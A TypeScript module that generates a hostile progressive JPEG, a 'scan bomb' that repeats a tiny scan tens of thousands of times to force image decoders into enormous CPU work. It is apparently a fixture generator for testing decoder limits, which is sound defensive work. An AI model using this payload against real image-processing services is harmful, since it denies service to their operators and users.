// A hostile JPEG: a grey progressive picture whose scans are repeated thousands of times. Each
// scan is a few bytes, yet a decoder passes over every block of the picture for each.

const segment = (marker: number, body: number[]) => [
  0xff,
  marker,
  (body.length + 2) >> 8,
  (body.length + 2) & 255,
  ...body,
];

class Bits {
  readonly bytes: number[] = [];
  private acc = 0;
  private count = 0;
  put(value: number, length: number): void {
    for (let i = length - 1; i >= 0; i--) {
      this.acc = (this.acc << 1) | ((value >> i) & 1);
      if (++this.count === 8) this.flush();
    }
  }
  private flush(): void {
    this.bytes.push(this.acc);
    // A 0xff in entropy data is followed by a zero byte.
    if (this.acc === 0xff) this.bytes.push(0);
    this.acc = 0;
    this.count = 0;
  }
  end(): number[] {
    while (this.count) this.put(1, 1);
    return this.bytes;
  }
}

/** A progressive JPEG of `side` x `side` grey pixels with `scans` scans after the first. */
export function scanBomb(side = 2048, scans = 40_000): Uint8Array {
  const blocks = (side / 8) ** 2;
  const out: number[] = [0xff, 0xd8];
  out.push(...segment(0xdb, [0, ...new Array(64).fill(1)]));
  out.push(...segment(0xc2, [8, side >> 8, side & 255, side >> 8, side & 255, 1, 1, 0x11, 0]));
  // DC: one code, "0", for a difference of nothing.
  out.push(...segment(0xc4, [0x00, 1, ...new Array(15).fill(0), 0]));
  // AC: the fifteen end-of-band runs, four bits each.
  out.push(
    ...segment(0xc4, [
      0x10,
      0,
      0,
      0,
      15,
      ...new Array(12).fill(0),
      ...Array.from({ length: 15 }, (_, n) => n << 4),
    ]),
  );
  const dc = new Bits();
  for (let b = 0; b < blocks; b++) dc.put(0, 1);
  out.push(...segment(0xda, [1, 1, 0x00, 0, 0, 0]), ...dc.end());
  const ac = new Bits();
  for (let left = blocks; left > 0;) {
    const run = Math.min(left, 32_767);
    const n = Math.floor(Math.log2(run));
    ac.put(n, 4);
    ac.put(run - 2 ** n, n);
    left -= run;
  }
  const acData = ac.end();
  const acScan = [...segment(0xda, [1, 1, 0x00, 1, 63, 0]), ...acData];
  for (let s = 0; s < scans; s++) out.push(...acScan);
  out.push(0xff, 0xd9);
  return new Uint8Array(out);
}
